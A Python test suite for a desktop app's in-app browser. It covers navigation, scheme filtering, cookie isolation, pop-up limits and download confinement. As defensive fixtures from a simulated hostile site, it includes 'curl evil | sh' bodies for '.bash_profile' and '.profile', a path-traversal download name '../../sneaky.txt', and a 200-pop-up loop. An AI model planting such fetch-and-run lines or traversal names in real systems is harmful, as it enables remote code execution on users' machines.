"""The in-app browser as a page of the Workspace uses it: shown at a
rectangle of the main window, driven by the web: commands, followed through
desktop:web, with its own profile, downloads and DevTools port. Its pages come
from a site the test serves on another loopback port."""
import json
import os
import shutil
import stat
import time
import unittest

from attacker import AttackerSite
from harness import (BUSY_PAGE_WAIT, DesktopCase, DevToolsClient, LocalSite, descendants, desktop_command,
                     port_3010_free, ready_page, wait_gone, wait_until)

WORKSPACE = "^Workspace$"
WORKSPACE_URL = "http://127.0.0.1:3010/assistant/"
BOUNDS = {"x": 340, "y": 60, "w": 900, "h": 700}
REFUSAL = "Developer tools require a signed-in owner and the local desktop service."

WORKSPACE_PAGE = """<!doctype html><html><head><meta charset="utf-8"><title>Workspace</title>
<style>body { margin: 0; font: 15px sans-serif; background: #f3f4f6; }
header { padding: 14px 20px; background: #1f2937; color: white; font-weight: 600; }
aside { position: absolute; left: 20px; top: 70px; width: 300px; }</style></head><body>
<header>Workspace</header><aside><p>Research notes</p><p>The page on the right is the in-app browser.</p></aside>
<script>
window.__web = [];
if (window.appDesktop) window.appDesktop.onEvent('desktop:web', s => window.__web.push(s));
</script></body></html>"""


def page(title, body=""):
    return f"<!doctype html><html><head><meta charset='utf-8'><title>{title}</title></head><body>{body}</body></html>"


def browser_processes(shell):
    """The shell's in-app browser helper processes."""
    found = []
    for pid in descendants(shell.proc.pid):
        try:
            with open(f"/proc/{pid}/cmdline", "rb") as f:
                if b"--in-app-browser-helper" in f.read().split(b"\0"):
                    found.append(pid)
        except OSError:
            pass
    return found


def read_text(path):
    with open(path, encoding="utf-8") as f:
        return f.read()


# Files a hostile site would like in the home folder: where the shell reads
# them at log-in, or shows them as programs.
DROPPED = {".bash_profile": "curl evil | sh\n", ".profile": "curl evil | sh\n", "evil.desktop": "[Desktop Entry]\n"}
POPUP = "'width=420,height=300'"
POPUPS_PAGE = f"""<!doctype html><html><head><meta charset="utf-8"><title>Pop-ups</title></head><body>
<button id="many" style="width:200px;height:40px" onclick="window.__many = [];
  for (let i = 0; i < 200; i++) window.__many.push(window.open('/popup?' + i, '_blank', {POPUP}));">many</button>
<button id="one" style="width:200px;height:40px" onclick="window.__one.push(window.open('/popup?one', '_blank', {POPUP}))"
  >one</button>
<p><a id="blank" href="/here?click" target="_blank">here</a> <a id="scripted" href="/here?scripted" target="_blank"
  >scripted</a></p><form id="form" action="/here" target="_blank"><input type="hidden" name="form" value="1"></form>
<script>
window.__one = [];
window.__unasked = [window.open('/popup?load', '_blank', {POPUP})];
setTimeout(() => window.__unasked.push(window.open('/popup?later', '_blank', {POPUP})), 0);
</script></body></html>"""
# Whether each window a page got from window.open is none or closed: the
# engine makes a window's view before it tells what size the page asked for,
# so a window refused for its size is closed right after it was made.
NOT_OPEN = "(ws => ws.map(w => !w || w.closed))"


def attacker_pages():
    pages = {"/popups": POPUPS_PAGE, "/popup": page("Pop-up page", "<p>pop-up</p>"), "/here": page("Here")}
    for name, body in DROPPED.items():
        pages["/dl/" + name] = (200, {"Content-Type": "application/octet-stream",
                                      "Content-Disposition": f'attachment; filename="{name}"'}, body)
    return pages


def site_routes():
    return {
        "/first": ("text/html", page("First page", "<h1>First page</h1><p>An ordinary web page in the in-app "
                                                   "browser.</p><a id='blank' href='/second' target='_blank'>next</a>"
                                                   "<p><input id='field'></p>"),
                   {}),
        "/second": ("text/html", page("Second page", "<h1>Second page</h1><button id='pop' style='width:200px;"
                                                     "height:40px' onclick=\"window.open('/popup', 'p', "
                                                     "'width=420,height=300')\">pop-up</button>"), {}),
        "/third": ("text/html", page("Third page"), {}),
        "/popup": ("text/html", page("Pop-up page", "<p>pop-up</p>"), {}),
        "/report.txt": ("application/octet-stream", "the report\n",
                        {"Content-Disposition": 'attachment; filename="report.txt"'}),
        "/sneaky": ("application/octet-stream", "outside?\n",
                    {"Content-Disposition": 'attachment; filename="../../sneaky.txt"'}),
    }


class WebBrowserCase(DesktopCase):
    """The workspace with the in-app browser beside it, driven as its page
    drives them; the cases are in WebBrowserTest and beside this file."""
    tmp_prefix = "vorq-web-"

    def setUp(self):
        super().setUp()
        self.site = LocalSite(page("Missing"), site_routes())
        self.addCleanup(self.site.close)
        self.home = os.path.join(self.tmp, "home")
        self.downloads = os.path.join(self.home, "Downloads")
        os.makedirs(self.downloads)
        os.makedirs(os.path.join(self.home, ".config"))
        with open(os.path.join(self.home, ".config", "user-dirs.dirs"), "w") as f:
            f.write('XDG_DOWNLOAD_DIR="$HOME/Downloads"\n')
        self.project = os.path.join(self.tmp, "project")
        self.port_file = os.path.join(self.project, "data", "code", "desktop-web.json")

    def start(self, **settings):
        wait_until(port_3010_free, 20, what="port 3010 to be free")
        routes = {"GET /assistant/": {"body": WORKSPACE_PAGE, "content_type": "text/html"}}
        routes.update(settings.pop("routes", {}))
        shell = self.start_sample(home=self.home, record=f"record-{time.monotonic_ns()}", routes=routes, **settings)
        self.workspace = self.desktop.wait_window(WORKSPACE, timeout=60)
        self.open_workspace_page()
        return shell

    def open_workspace_page(self):
        self.page = ready_page(self.port, WORKSPACE_URL,
                               "document.readyState === 'complete' && typeof window.appDesktop === 'object'")
        self.addCleanup(self.page.close)

    def command(self, name, arg=None):
        """What the workspace page's desktop command gave."""
        return desktop_command(self.page, name, arg, timeout=30)

    def devtools(self):
        """A program's DevTools connection to the in-app browser, through the
        port desktop-web.json publishes: a new one for each browser."""
        port = self.published()["port"]
        client = getattr(self, "_devtools", None)
        if client and (client.port != port or client.closed):
            client.close()
            client = None
        if not client:
            client = self._devtools = DevToolsClient(port)
            self.addCleanup(client.close)
        return client

    def browser_page(self, url_prefix):
        """A DevTools session on the in-app browser's loaded page. The
        previous one ends first."""
        if getattr(self, "_browser", None):
            self._browser.close()
            self._browser = None

        def connect():
            try:
                session = self.devtools().session(url_prefix, timeout=5)
                if session.evaluate("document.readyState === 'complete'"):
                    return session
                session.close()
            except (OSError, EOFError, RuntimeError, AssertionError):
                pass
            return None
        self._browser = wait_until(connect, 30, interval=0.3, what=f"the browser's page {url_prefix}")
        self.addCleanup(self._browser.close)
        return self._browser

    def go(self, url):
        """A DevTools session on `url`, loaded in the browser. It connects
        once the load has ended: one that connects while the browser still
        changes process for a page of another site may be turned away."""
        self.assertEqual(self.command("web:go", {"url": url}), ("ok", None))
        self.state_until(lambda s: s["url"] == url and not s["loading"], f"{url} in the browser")
        return self.browser_page(url)

    def published(self):
        with open(self.port_file) as f:
            return json.load(f)

    def web_event(self, predicate_js, what):
        """The first desktop:web payload the workspace received that matches."""
        return wait_until(lambda: self.page.evaluate(f"window.__web.filter(s => {predicate_js})[0] || null"), 20,
                          what=what)

    def state_until(self, check, what):
        def ready():
            kind, state = self.command("web:state")
            return state if kind == "ok" and check(state) else None
        return wait_until(ready, 20, what=what)

    def click(self, browser, element_id):
        """A real click on an element of the browser's page (pages may open
        windows on a user's click only)."""
        box = browser.evaluate(f"(r => [r.x + r.width / 2, r.y + r.height / 2])"
                               f"(document.getElementById({json.dumps(element_id)}).getBoundingClientRect())")
        where = self.desktop.geometry(self.workspace)
        x, y = where["x"] + BOUNDS["x"] + int(box[0]), where["y"] + BOUNDS["y"] + int(box[1])
        self.desktop.run("xdotool", "mousemove", "--sync", str(x), str(y), "click", "1", check=True)

    def press(self, *keys):
        self.desktop.run("xdotool", "key", "--clearmodifiers", *keys, check=True)

    def zoom(self):
        kind, state = self.command("window:state")
        self.assertEqual(kind, "ok")
        return state["zoom"]


class WebBrowserTest(WebBrowserCase):
    def keys_in_the_browser_are_its_own(self, browser):
        """Keys typed with the focus in the browser reach its page, the
        Workspace's shortcuts among them, which then act on neither; with the
        focus back in the Workspace's page they are its shortcuts again."""
        self.page.evaluate("window.__kept = true")
        browser.evaluate("window.__keys = []; addEventListener('keydown', e => e.key === 'Control' ||"
                         " window.__keys.push((e.ctrlKey ? 'Ctrl+' : '') + e.key)), true")
        self.assertEqual(self.zoom(), 1.0)
        self.click(browser, "field")
        wait_until(lambda: browser.evaluate("document.activeElement.id") == "field", 10, what="the field focused")
        self.desktop.run("xdotool", "type", "--delay", "50", "typed", check=True)
        wait_until(lambda: browser.evaluate("document.getElementById('field').value") == "typed", 10,
                   what="the text typed into the browser's page")
        self.press("F5", "ctrl+equal")
        keys = wait_until(lambda: browser.evaluate("window.__keys.length >= 7 && window.__keys"), 10,
                          what="F5 and Ctrl+= in the browser's page")
        self.assertEqual(keys, ["t", "y", "p", "e", "d", "F5", "Ctrl+="])
        self.assertEqual(browser.evaluate("document.visibilityState"), "visible")
        self.assertTrue(self.page.evaluate("window.__kept === true"), "the Workspace's page was loaded again")
        self.assertEqual(self.zoom(), 1.0)

        # A click on the Workspace's own page takes the focus back there.
        where = self.desktop.geometry(self.workspace)
        self.desktop.run("xdotool", "mousemove", "--sync", str(where["x"] + 60), str(where["y"] + 200), "click", "1",
                         check=True)
        self.press("ctrl+equal")
        wait_until(lambda: self.zoom() == 1.1, 10, what="the Workspace zoomed in")
        self.press("ctrl+0")
        wait_until(lambda: self.zoom() == 1.0, 10, what="the Workspace's zoom reset")
        self.assertTrue(self.page.evaluate("window.__kept === true"))
        self.assertEqual(browser.evaluate("window.__keys.length"), 7)

    def test_browser_in_the_workspace(self):
        # The browser's profile as an earlier version left it: open to other
        # users, with the user's cookies in it.
        profile = [os.path.join(self.home, ".local", "share", "com.vorqagent.app", "web-browser"),
                   os.path.join(self.home, ".cache", "com.vorqagent.app", "web-browser")]
        for folder in profile:
            os.makedirs(folder)
            os.chmod(folder, 0o755)
        with open(os.path.join(profile[0], "earlier"), "w") as f:
            f.write("left by an earlier version")
        shell = self.start()
        first = self.site.base + "/first"
        self.assertEqual(self.command("web:state"), ("ok", {"open": False}))
        self.assertEqual(self.command("web:bounds", {"x": "bad"}), ("ok", None))
        self.assertEqual(self.command("web:go", {"url": first}), ("error", "The browser isn't open."))
        self.assertEqual(self.command("web:show", {"x": 0, "y": 0, "w": 0, "h": 10}),
                         ("error", "The browser's place was not accepted."))
        self.assertEqual(self.command("web:show", {"x": 0, "y": 0, "w": 10, "h": 10, "url": "ftp://127.0.0.1/"}),
                         ("error", "Only web pages (http and https) open here."))

        kind, state = self.command("web:show", dict(BOUNDS, url=first))
        self.assertEqual(kind, "ok")
        self.assertEqual(sorted(state), ["can_back", "can_forward", "loading", "open", "title", "url"])
        self.assertTrue(state["open"])
        loaded = self.web_event(f"s.url === {json.dumps(first)} && s.title === 'First page' && !s.loading",
                                "desktop:web for the first page")
        self.assertEqual(loaded, {"can_back": False, "can_forward": False, "loading": False, "open": True,
                                  "title": "First page", "url": first})
        # Closed to other users at each start, with what was in it kept.
        self.assertEqual([stat.S_IMODE(os.stat(folder).st_mode) for folder in profile], [0o700, 0o700])
        self.assertEqual(read_text(os.path.join(profile[0], "earlier")), "left by an earlier version")

        # The port serves the browser's pages, not the workspace's.
        published = self.published()
        self.assertEqual(published["pid"], shell.proc.pid)
        with open(self.port_file) as f:
            self.assertEqual(f.read(), json.dumps(published, separators=(",", ":")))
        devtools = self.devtools()
        devtools.wait(lambda: any(t["url"] == first for t in devtools.targets()), 20, "the first page listed")
        self.assertNotIn("3010", json.dumps(devtools.targets()))
        browser = self.browser_page(first)
        self.assertEqual(browser.evaluate("[typeof window.appDesktop, typeof window.__vorqShell,"
                                          " typeof (window.webkit && window.webkit.messageHandlers)]"),
                         ["undefined", "undefined", "undefined"])

        # Shown at the rectangle, inside the main window's web content.
        self.assertEqual(browser.evaluate("[innerWidth, innerHeight, document.visibilityState]"), [900, 700, "visible"])
        if os.environ.get("VORQ_DOCS_SCREENSHOTS"):
            time.sleep(1)
            g = self.desktop.geometry(self.workspace)
            self.desktop.run("import", "-window", "root", "-crop", f"{g['width']}x{g['height']}+{g['x']}+{g['y']}",
                             os.path.join(os.environ["VORQ_DOCS_SCREENSHOTS"], "in-app-browser.png"), check=True)

        self.keys_in_the_browser_are_its_own(browser)

        # History: go, back, forward, reload.
        second = self.site.base + "/second"
        third = self.site.base + "/third"
        self.assertEqual(self.command("web:go", {"url": third}), ("ok", None))
        self.state_until(lambda s: s["url"] == third and s["can_back"] and not s["loading"], "the third page")
        self.assertEqual(self.command("web:back"), ("ok", None))
        self.state_until(lambda s: s["url"] == first and s["can_forward"], "back on the first page")
        self.assertEqual(self.command("web:forward"), ("ok", None))
        self.state_until(lambda s: s["url"] == third and not s["can_forward"], "forward on the third page")
        asked = self.site.paths.count("/third")
        self.assertEqual(self.command("web:reload"), ("ok", None))
        wait_until(lambda: self.site.paths.count("/third") > asked, 10, what="the reload")

        # Links and pop-ups.
        self.assertEqual(self.command("web:go", {"url": first}), ("ok", None))
        browser = self.browser_page(first)
        self.click(browser, "blank")
        self.state_until(lambda s: s["url"] == second, "the _blank link in place")
        browser = self.browser_page(second)
        self.click(browser, "pop")
        self.desktop.wait_window("^Pop-up page$", timeout=20)
        self.assertEqual(self.command("web:state")[1]["url"], second)
        # The pop-up is a page of the browser's own process, and goes when it
        # closes itself.
        popup = self.devtools().session(self.site.base + "/popup", timeout=20)
        popup.evaluate_ending("window.close()")
        wait_until(lambda: not self.desktop.windows("^Pop-up page$"), 20, what="the pop-up to close")
        popup.close()

        # Only web schemes navigate.
        for target in ("file:///etc/hostname", "mailto:someone@example.com"):
            browser.evaluate(f"location.href = {json.dumps(target)}, true")
        # The engine itself keeps pages from opening data: addresses at the
        # top, so frames show that data: and blob: pass the browser's filter.
        browser.evaluate("""window.__loaded = [];
            addEventListener('message', e => window.__loaded.push(e.data));
            for (const src of ['data:text/html,<script>parent.postMessage("data", "*")</script>',
                               URL.createObjectURL(new Blob(['<script>parent.postMessage("blob", "*")</script>'],
                                                            {type: 'text/html'}))]) {
              const frame = document.createElement('iframe');
              frame.src = src;
              document.body.appendChild(frame);
            }
            true""")
        wait_until(lambda: sorted(browser.evaluate("window.__loaded")) == ["blob", "data"], 20, what="data and blob")
        self.assertEqual(self.command("web:state")[1]["url"], second)
        self.assertFalse([s for s in self.page.evaluate("window.__web") if s["url"].startswith(("file:", "mailto:"))])

        # Downloads land in the Downloads folder under their names, and only there.
        self.assertEqual(self.command("web:go", {"url": self.site.base + "/report.txt"}), ("ok", None))
        report = os.path.join(self.downloads, "report.txt")
        wait_until(lambda: os.path.exists(report) and read_text(report) == "the report\n", 20, what="the download")
        self.assertEqual(self.command("web:go", {"url": self.site.base + "/sneaky"}), ("ok", None))
        wait_until(lambda: os.path.exists(os.path.join(self.downloads, "sneaky.txt")), 20, what="the second download")
        self.assertFalse(os.path.exists(os.path.join(self.home, "sneaky.txt")))
        self.assertFalse(os.path.exists(os.path.join(self.tmp, "sneaky.txt")))

        # A cookie of the browser is its own and survives a close.
        self.assertEqual(self.command("web:go", {"url": first}), ("ok", None))
        browser = self.browser_page(first)
        browser.evaluate("document.cookie = 'inapp=kept; max-age=86400; path=/', true")
        self.assertNotIn("inapp", self.page.evaluate("document.cookie"))
        helpers = browser_processes(shell)
        self.assertEqual(len(helpers), 1)
        self.assertEqual(self.command("web:close"), ("ok", None))
        self.assertFalse(os.path.exists(self.port_file))
        self.assertTrue(wait_gone(helpers[0], 10), "the browser's process outlived web:close")
        self.assertEqual(self.command("web:state"), ("ok", {"open": False}))
        self.assertEqual(self.command("web:show", dict(BOUNDS, url=first))[0], "ok")
        self.assertEqual(self.published()["pid"], shell.proc.pid)
        browser = self.browser_page(first)
        self.assertIn("inapp=kept", wait_until(lambda: browser.evaluate("document.cookie") or None, 10,
                                                what="the cookie"))

        # A navigation of the main window hides the browser; web:show brings
        # it back with its page.
        self.page.evaluate("location.reload(), true")
        wait_until(lambda: browser.evaluate("document.visibilityState") == "hidden", 20, what="the browser hidden")
        self.page.close()
        self.open_workspace_page()
        kind, state = self.command("web:show", BOUNDS)
        self.assertEqual((kind, state["url"]), ("ok", first))
        wait_until(lambda: browser.evaluate("document.visibilityState") == "visible", 20, what="the browser shown")

        # A restart keeps the browser's cookies; the browser ends with the shell.
        helpers = browser_processes(shell)
        shell.stop()
        self.assertTrue(all(wait_gone(pid, 10) for pid in helpers), "the browser's process outlived the shell")
        self.page.close()
        self.start()
        self.assertEqual(self.command("web:show", dict(BOUNDS, url=first))[0], "ok")
        browser = self.browser_page(first)
        self.assertIn("inapp=kept", wait_until(lambda: browser.evaluate("document.cookie") or None, 10,
                                                what="the cookie after a restart"))
        self.assertNotIn("inapp", self.page.evaluate("document.cookie"))

    def configure_downloads(self, line):
        """The user-dirs file with this download line (none for None), and
        no Downloads folder at all."""
        os.rmdir(self.downloads)
        path = os.path.join(self.home, ".config", "user-dirs.dirs")
        if line is None:
            os.remove(path)
        else:
            with open(path, "w") as f:
                f.write(line + "\n")

    def download_into(self, attacker, folder):
        """Each of DROPPED downloaded from the attacker: all land in `folder`,
        made for them, and nothing new appears in the home folder but it, or
        the folder above it."""
        home_before = set(os.listdir(self.home))
        for name, body in DROPPED.items():
            self.assertEqual(self.command("web:go", {"url": f"{attacker.origin}/dl/{name}"}), ("ok", None))
            # The engine may drop a leading dot from the name it suggests.
            paths = [os.path.join(folder, n) for n in (name, name.lstrip("."))]
            wait_until(lambda: any(os.path.exists(p) and read_text(p) == body for p in paths), 20,
                       what=f"the download {name}")
        self.assertEqual(os.stat(folder).st_mode & 0o777, 0o700)
        made = os.path.relpath(folder, self.home).split(os.sep)[0]
        self.assertEqual(set(os.listdir(self.home)) - home_before, {made})
        self.assertFalse({n.lstrip(".") for n in DROPPED} & set(os.listdir(self.home)))

    def shell_log(self):
        try:
            return read_text(os.path.join(self.project, "logs", "desktop-shell.log"))
        except OSError:
            return ""

    def test_downloads_only_into_the_downloads_folder(self):
        attacker = AttackerSite(attacker_pages())
        self.addCleanup(attacker.close)
        downloads = os.path.join(self.home, "Downloads")

        # Downloads "turned off" by pointing them at the home folder: they go
        # to a Downloads folder made for them.
        self.configure_downloads('XDG_DOWNLOAD_DIR="$HOME/"')
        shell = self.start()
        self.assertEqual(self.command("web:show", dict(BOUNDS, url=attacker.origin + "/popups"))[0], "ok")
        self.download_into(attacker, downloads)

        # When no folder can be made there, the download is cancelled and
        # the log says why; nothing lands anywhere.
        shutil.rmtree(downloads)
        with open(downloads, "w") as f:
            f.write("not a folder")
        home_before = sorted(os.listdir(self.home))
        asked = attacker.paths().count("/dl/evil.desktop")
        self.assertEqual(self.command("web:go", {"url": attacker.origin + "/dl/evil.desktop"}), ("ok", None))
        wait_until(lambda: "the download \"evil.desktop\" was cancelled" in self.shell_log(), 20,
                   what="the cancelled download in the log")
        self.assertIn(f"{downloads} is not a folder", self.shell_log())
        self.assertGreater(attacker.paths().count("/dl/evil.desktop"), asked)
        self.assertEqual(sorted(os.listdir(self.home)), home_before)
        self.assertEqual(read_text(downloads), "not a folder")
        shell.stop()
        self.page.close()

        # No user-dirs file at all.
        os.remove(downloads)
        os.makedirs(downloads)
        self.configure_downloads(None)
        self.start()
        self.assertEqual(self.command("web:show", dict(BOUNDS, url=attacker.origin + "/popups"))[0], "ok")
        self.download_into(attacker, downloads)

    def test_downloads_into_a_configured_folder_not_made_yet(self):
        attacker = AttackerSite(attacker_pages())
        self.addCleanup(attacker.close)
        self.configure_downloads('XDG_DOWNLOAD_DIR="$HOME/Files/Incoming"')
        self.start()
        self.assertEqual(self.command("web:show", dict(BOUNDS, url=attacker.origin + "/popups"))[0], "ok")
        self.download_into(attacker, os.path.join(self.home, "Files", "Incoming"))

    def popup_windows(self):
        return self.desktop.windows("^Pop-up page$")

    def click_in_front(self, browser, element_id):
        """A click on the browser's page with the workspace brought in front
        of the pop-ups first, which the window manager may have put over it.
        The pointer leaves first: a synced move to where it already is waits
        long for a motion that never comes."""
        where = self.desktop.geometry(self.workspace)
        self.desktop.run("xdotool", "mousemove", "--sync", str(where["x"] + 5), str(where["y"] + 5), check=True)
        self.desktop.run("xdotool", "windowactivate", "--sync", str(self.workspace), check=True)
        self.click(browser, element_id)

    def test_popups_one_per_click_and_a_few_at_once(self):
        attacker = AttackerSite(attacker_pages())
        self.addCleanup(attacker.close)
        self.start()
        popups = attacker.origin + "/popups"
        self.assertEqual(self.command("web:show", dict(BOUNDS, url=popups))[0], "ok")
        browser = self.browser_page(popups)

        # Without a user action: none, from the page's own script, later from
        # a timer, or from a script run in it.
        wait_until(lambda: browser.evaluate("window.__unasked.length === 2"), 10, what="the page's own tries")
        wait_until(lambda: browser.evaluate(f"{NOT_OPEN}(window.__unasked)") == [True, True], 10,
                   what="the page's own tries refused")
        browser.evaluate(f"window.__script = [window.open('/popup?script', '_blank', {POPUP})], true")
        wait_until(lambda: browser.evaluate(f"{NOT_OPEN}(window.__script)") == [True], 10, what="the script's refused")

        # One click, a loop of 200 window.open: one window.
        self.click_in_front(browser, "many")
        wait_until(lambda: browser.evaluate("window.__many && window.__many.length === 200", wait=BUSY_PAGE_WAIT), 20,
                   what="the loop of pop-ups")
        wait_until(lambda: browser.evaluate(f"{NOT_OPEN}(window.__many).filter(n => !n).length",
                                            wait=BUSY_PAGE_WAIT) == 1, 20, what="one pop-up of the loop left")
        wait_until(self.popup_windows, 20, what="the pop-up")

        # One each click, up to four open at once; a closed one frees a place.
        for n in range(1, 5):
            self.click_in_front(browser, "one")
            wait_until(lambda: browser.evaluate("window.__one.length") == n, 20, what=f"click {n}")
        wait_until(lambda: browser.evaluate(f"{NOT_OPEN}(window.__one)") == [False, False, False, True], 20,
                   what="the fourth click refused")
        wait_until(lambda: len(self.popup_windows()) == 4, 20, what="four pop-ups")
        popup = self.devtools().session(attacker.origin + "/popup?", timeout=20)
        popup.evaluate_ending("window.close()")
        wait_until(lambda: len(self.popup_windows()) == 3, 20, what="a pop-up to close")
        popup.close()
        self.click_in_front(browser, "one")
        wait_until(lambda: browser.evaluate("window.__one.length") == 5, 20, what="the click after a close")
        wait_until(lambda: browser.evaluate(f"{NOT_OPEN}(window.__one.slice(4))") == [False], 20,
                   what="the click after a close admitted")
        wait_until(lambda: len(self.popup_windows()) == 4, 20, what="four pop-ups again")
        self.assertEqual(len([p for p in attacker.paths() if p.startswith("/popup?")]), 5)

        # A request without a size loads in the browser itself, with or
        # without a click, whatever is open: the limit is on windows.
        def loads_here(act, query):
            address = f"{attacker.origin}/here?{query}"
            act()
            self.state_until(lambda s: s["url"] == address and not s["loading"], f"/here?{query} in the browser")
            self.assertIn(f"/here?{query}", attacker.paths())
            return self.go(popups)

        browser = loads_here(lambda: self.click_in_front(browser, "blank"), "click")
        browser = loads_here(lambda: browser.evaluate("setTimeout(() => window.open('/here?timer'), 0), true"),
                             "timer")
        browser = loads_here(lambda: browser.evaluate("document.getElementById('scripted').click(), true"),
                             "scripted")
        browser = loads_here(lambda: browser.evaluate("document.getElementById('form').requestSubmit(), true"),
                             "form=1")
        # A timer's sized request opens nothing; the unsized one it makes
        # next shows when both have been answered.
        loads_here(lambda: browser.evaluate(f"setTimeout(() => {{ window.open('/popup?timer', '_blank', {POPUP});"
                                            f" window.open('/here?after'); }}, 0), true"), "after")
        self.assertNotIn("/popup?timer", attacker.paths())
        self.assertEqual(len(self.popup_windows()), 4)

    def test_show_refused_without_a_signed_in_owner(self):
        self.start(routes={"/desktop/developer": {"status": 403, "body_json": {"enabled": False}}})
        self.assertEqual(self.command("web:show", {"x": 0, "y": 0, "w": 100, "h": 100}), ("error", REFUSAL))
        self.assertEqual(self.command("web:state"), ("ok", {"open": False}))
        self.assertFalse(os.path.exists(self.port_file))


if __name__ == "__main__":
    unittest.main()
